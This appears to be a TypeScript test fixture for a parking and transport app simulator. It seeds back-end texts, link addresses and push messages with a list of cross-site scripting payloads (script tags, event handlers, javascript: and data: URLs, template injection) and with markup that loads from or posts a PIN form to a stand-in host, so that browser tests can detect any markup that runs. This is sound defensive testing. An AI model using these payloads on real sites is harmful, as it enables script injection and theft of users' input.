import type { SimulatorModel } from './model';

/**
 * What a payload that manages to run leaves behind: each one adds to this counter on the window,
 * so a browser test sees at once whether any markup it was fed ever ran.
 */
export const TRAP = 'window.__pwned=(window.__pwned||0)+1';
/** A host no request of the app may ever reach. */
export const FOREIGN_HOST = 'evil.invalid';

/**
 * Markup that tries to run script, load a page of its own, fetch from a foreign host or pose as
 * the app's own controls; served as texts the screens show as HTML.
 */
export const HOSTILE_MARKUP: readonly string[] = [
  `<script>${TRAP}</script>`,
  // Half of a pair of UTF-16 surrogates: valid JSON, but no valid Unicode.
  'Pāris bez pāra \ud83d un \udc00 vienatnē',
  `<img src=x onerror="${TRAP}">`,
  `<svg onload="${TRAP}"><circle r="4"/></svg>`,
  `<a href="javascript:${TRAP}">link</a>`,
  `<a href=" JaVaScRiPt:${TRAP}" target="_blank">link</a>`,
  `<a href="data:text/html,<script>${TRAP}</script>">data link</a>`,
  `"><img src=x onerror="${TRAP}">`,
  `'><svg/onload=${TRAP}>`,
  `<iframe src="javascript:parent.${TRAP.replace('window.', '')}"></iframe>`,
  `<iframe srcdoc="<script>parent.${TRAP.replace('window.', '')}</script>"></iframe>`,
  `<object data="javascript:${TRAP}"></object><embed src="javascript:${TRAP}">`,
  `<details open ontoggle="${TRAP}">details</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${TRAP}">`,
  `<noscript><p title="</noscript><img src=x onerror=${TRAP}>">`,
  `<div style="background:url(http://${FOREIGN_HOST}/bg.png)">styled</div>`,
  `<img srcset="http://${FOREIGN_HOST}/set.png 1x" alt="set">`,
  `<meta http-equiv="refresh" content="0;url=http://${FOREIGN_HOST}/">`,
  `<link rel="prefetch" href="http://${FOREIGN_HOST}/prefetch">`,
  `<base href="http://${FOREIGN_HOST}/">`,
  `<form action="http://${FOREIGN_HOST}/"><input name="pin"><button>OK</button></form>`,
  `<video poster="javascript:${TRAP}"></video><audio src=x onerror="${TRAP}"></audio>`,
  `<body onload="${TRAP}">`,
  `<style>@import url(http://${FOREIGN_HOST}/x.css); *{background:url(http://${FOREIGN_HOST}/y)}</style>`,
  `{{constructor.constructor('${TRAP}')()}}`,
  `\${${TRAP}}`,
  `<p>${'Ilga rinda bez atstarpēm '.repeat(4)}${'x'.repeat(5000)}</p>`,
];

/** Addresses that try to run script or open a page of their own, served as link and picture addresses. */
export const HOSTILE_ADDRESSES: readonly string[] = [
  `javascript:${TRAP}`,
  '<svg xmlns="http://www.w3.org/2000/svg"><text>\ud800</text></svg>',
  ` JaVaScRiPt:${TRAP}`,
  `java\tscript:${TRAP}`,
  `data:text/html,<script>${TRAP}</script>`,
  `data:text/html;base64,${Buffer.from(`<script>${TRAP}</script>`).toString('base64')}`,
  `vbscript:msgbox(1)`,
  `"); background: url(http://${FOREIGN_HOST}/quote.png`,
  `x" onerror="${TRAP}`,
  '\u0000\u0007\u001b[31m\u202e\ufeff',
  `<svg xmlns="http://www.w3.org/2000/svg" onload="${TRAP}"><script>${TRAP}</script></svg>`,
];

export const HOSTILE_AREAS = [
  'zones',
  'messages',
  'catalogue',
  'merchants',
  'stations',
  'insurers',
  'consents',
] as const;
export type HostileArea = (typeof HOSTILE_AREAS)[number];

/** Hands out the strings one after another, over and over. */
class Feed {
  private next = 0;
  constructor(private readonly strings: readonly string[]) {}
  take(): string {
    const value = this.strings[this.next % this.strings.length];
    this.next += 1;
    return value;
  }
  /** A text in the three app languages, each its own string. */
  texts(): { en: string; lv: string; ru: string } {
    return { en: this.take(), lv: this.take(), ru: this.take() };
  }
}

type TextRecord = Record<string, unknown>;

/** Gives each named field of the record (a text, or a text per language) the next strings. */
function refill(record: TextRecord, fields: readonly string[], feed: Feed): void {
  for (const field of fields) {
    const value = record[field];
    if (typeof value === 'string') record[field] = feed.take();
    else if (value && typeof value === 'object' && !Array.isArray(value)) {
      for (const [key, inner] of Object.entries(value)) {
        if (typeof inner === 'string') (value as TextRecord)[key] = feed.take();
      }
    }
  }
}

const fill: Record<HostileArea, (model: SimulatorModel, texts: Feed, addresses: Feed) => number> = {
  zones(model, texts) {
    // Codes and kinds stay: the app finds and sells zones by them.
    const zoneTexts = (zone: SimulatorModel['zones'][number]) => {
      refill(zone as unknown as TextRecord, ['name', 'infoShort', 'infoFull', 'city'], texts);
      if (zone.infoZone) refill(zone.infoZone as unknown as TextRecord, ['title', 'text'], texts);
      for (const period of zone.periods) period.title = texts.take();
    };
    for (const zone of model.zones) {
      zoneTexts(zone);
      zone.childZones.forEach(zoneTexts);
    }
    return model.zones.length;
  },
  messages(model, texts, addresses) {
    const { infoMessages, centerMessages } = model.messages;
    for (const banner of infoMessages) {
      banner.name = texts.take();
      banner.url = addresses.take();
      banner.image.placeholder.base64 = addresses.take();
      banner.image.full.share = addresses.take();
    }
    let count = infoMessages.length;
    for (const messages of Object.values(centerMessages)) {
      for (const message of messages) {
        refill(message as unknown as TextRecord, ['title', 'subtitle', 'body'], texts);
        for (const entry of message.context) refill(entry, ['label', 'value'], texts);
        count += 1;
      }
    }
    return count;
  },
  catalogue(model, texts, addresses) {
    return model.catalogue.refillTexts(
      (record, fields) => refill(record, fields, texts),
      () => texts.take(),
      () => addresses.take(),
    );
  },
  merchants(model, texts, addresses) {
    const { wallets } = model;
    wallets.partner.name = texts.take();
    for (const merchant of wallets.merchants) {
      refill(merchant as unknown as TextRecord, ['name', 'address', 'description'], texts);
      merchant.logo = addresses.take();
    }
    return wallets.merchants.length;
  },
  stations(model, texts) {
    const { fixtures } = model.transport;
    for (const stop of fixtures.busStops) stop.stationName = texts.take();
    for (const station of fixtures.trainStations) station.stationName = texts.take();
    for (const route of fixtures.busRoutes)
      refill(route as unknown as TextRecord, ['name', 'carrier'], texts);
    for (const discount of fixtures.busDiscounts) discount.name = texts.take();
    for (const kind of fixtures.trainTicketKinds) kind.name = texts.take();
    return fixtures.busStops.length + fixtures.trainStations.length;
  },
  insurers(model, texts, addresses) {
    // Names stay: the policies name their insurer by it.
    const { insurers } = model.octa.fixtures;
    for (const insurer of insurers) {
      insurer.description = texts.take();
      insurer.logo = addresses.take();
    }
    return insurers.length;
  },
  consents(model, texts) {
    const { consents } = model.octa.fixtures;
    for (const consent of consents) refill(consent, ['subject', 'details'], texts);
    return consents.length;
  },
};

/**
 * Replaces the texts the back-end sends in these areas with hostile ones: the markup payloads
 * and the given strings in turn, one after another over every record of an area; links and
 * pictures get the hostile addresses. Answers how many records of each area now carry them. A reset brings the
 * seed texts back.
 */
export function serveHostileTexts(
  model: SimulatorModel,
  strings: readonly string[],
  areas: readonly HostileArea[] = HOSTILE_AREAS,
): Partial<Record<HostileArea, number>> {
  // Markup and the given strings take turns, so that even an area of a few records gets both.
  const mixed: string[] = [];
  for (let i = 0; i < Math.max(HOSTILE_MARKUP.length, strings.length); i += 1) {
    if (i < HOSTILE_MARKUP.length) mixed.push(HOSTILE_MARKUP[i]);
    if (i < strings.length) mixed.push(strings[i]);
  }
  const counts: Partial<Record<HostileArea, number>> = {};
  for (const area of areas) {
    // Each area starts the list anew, so each one gets the first payloads.
    counts[area] = fill[area](model, new Feed(mixed), new Feed(HOSTILE_ADDRESSES));
  }
  return counts;
}

/**
 * Push messages made of the strings, as the phone would hand them to the app when the user opens
 * one: zone messages whose every field is hostile, zone messages with a sound zone and a hostile
 * car or flag, payment reminders with hostile texts, and data that is no message at all. The last
 * one is a sound reminder for zone A with hostile texts, which the app is to show.
 */
export function hostilePushes(strings: readonly string[], day: string): unknown[] {
  const texts = new Feed([...HOSTILE_MARKUP, ...strings]);
  const reminder = (zone: unknown, plateNumber: unknown) => ({
    action: 'parking_postpaid_reminder',
    zone,
    date: day,
    paymentReminder: JSON.stringify({
      plateNumber,
      plateCountry: 'LV',
      title: texts.take(),
      subtitle: texts.take(),
      legal: texts.take(),
    }),
  });
  const pushes: unknown[] = [null, [], 'go_to_zone', { action: ['go_to_zone'], zone: 'A' }];
  for (const s of strings) {
    pushes.push(
      s,
      { action: s, zone: s },
      { action: 'go_to_zone', zone: s, vehicle: s },
      { action: 'go_to_zone', zone: 'A', vehicle: s, haltIfActiveCarInZone: s },
      reminder(s, 'KL987'),
      reminder('J', s),
      { action: 'parking_postpaid_reminder', zone: 'J', date: s, plateNumber: 'KL987' },
    );
  }
  pushes.push(reminder('A', 'KL987'));
  return pushes;
}
